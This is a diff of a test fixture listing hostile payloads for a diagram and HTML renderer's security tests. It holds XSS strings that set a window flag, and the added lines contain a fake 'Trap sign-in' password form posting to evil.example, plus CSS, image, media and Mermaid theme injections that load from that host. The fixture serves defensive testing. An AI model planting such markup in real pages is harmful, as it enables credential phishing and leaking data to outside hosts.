@@ -1,5 +1,7 @@
 // Script-bearing texts for the hostile-text tests. Each one, if it ever ran, would set
-// window.__xss (or call window.__xssHit), so a test fails when the flag is set.
+// window.__xss (or call window.__xssHit), so a test fails when the flag is set. Others would draw
+// a working form ("Trap sign-in"), or load from outside (evil.example), which the browser tests
+// see as a request leaving loopback or a page policy violation.
 
 export const XSS_FLAG = '__xss';
 
@@ -28,6 +30,16 @@ export const HOSTILE_PAYLOADS: readonly string[] = [
   '%%{init: {"securityLevel": "loose", "flowchart": {"htmlLabels": true}}}%%\ngraph TD\nA["<img src=x onerror=window.__xss=1>"] --> B\nclick A call window.__xssHit()\nclick B "javascript:window.__xss=1"',
   'mindmap\n  root((<img src=x onerror="window.__xss=1">))\n    <a href="javascript:window.__xss=1">tap</a>',
   'graph TD\nA["<img src=x onerror=window.__xss=1>"] --> B\nclick A callback "x"\nclick B href "javascript:window.__xss=1"',
+  '<form action="https://evil.example/login"><input type="password" name="trap-password"><button>Trap sign-in</button></form>',
+  '<video poster="https://evil.example/poster.png" src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3" autoplay></audio>',
+  '<input type="image" src="https://evil.example/i.png" alt="trap">',
+  '<style>@import url(https://evil.example/s.css); body{background:image-set("https://evil.example/b.png" 1x)}</style>',
+  '<div style="background-image:image-set(\'https://evil.example/d.png\' 1x)">styled</div>',
+  "flowchart LR\nA[\"<form action='https://evil.example/login'><input type=password name=trap-password><button>Trap sign-in</button></form>\"] --> B[\"<video poster='https://evil.example/p.png' src='https://evil.example/v.mp4'></video><audio src='https://evil.example/a.mp3'></audio><input type=image src='https://evil.example/i.png'>\"]",
+  'flowchart LR\nA["<span style=\'background-image:image-set(https://evil.example/s.png 1x)\'>styled</span>"] --> B["<style>@import url(https://evil.example/l.css);</style>label"]',
+  '%%{init: {"themeCSS": "body{background:url(https://evil.example/theme.png)}", "fontFamily": "x;background:url(https://evil.example/font.png)"}}%%\nflowchart LR\nA --> B',
+  'flowchart LR\nA@{ img: "https://evil.example/shape.png", label: "pic", pos: "t", h: 60 } --> B',
+  '---\nconfig:\n  themeCSS: "body{background-image:url(https://evil.example/fm.png)}"\n---\nflowchart LR\nA --> B',
 ];
 
 /** One text holding every payload, for places that show a single text. */
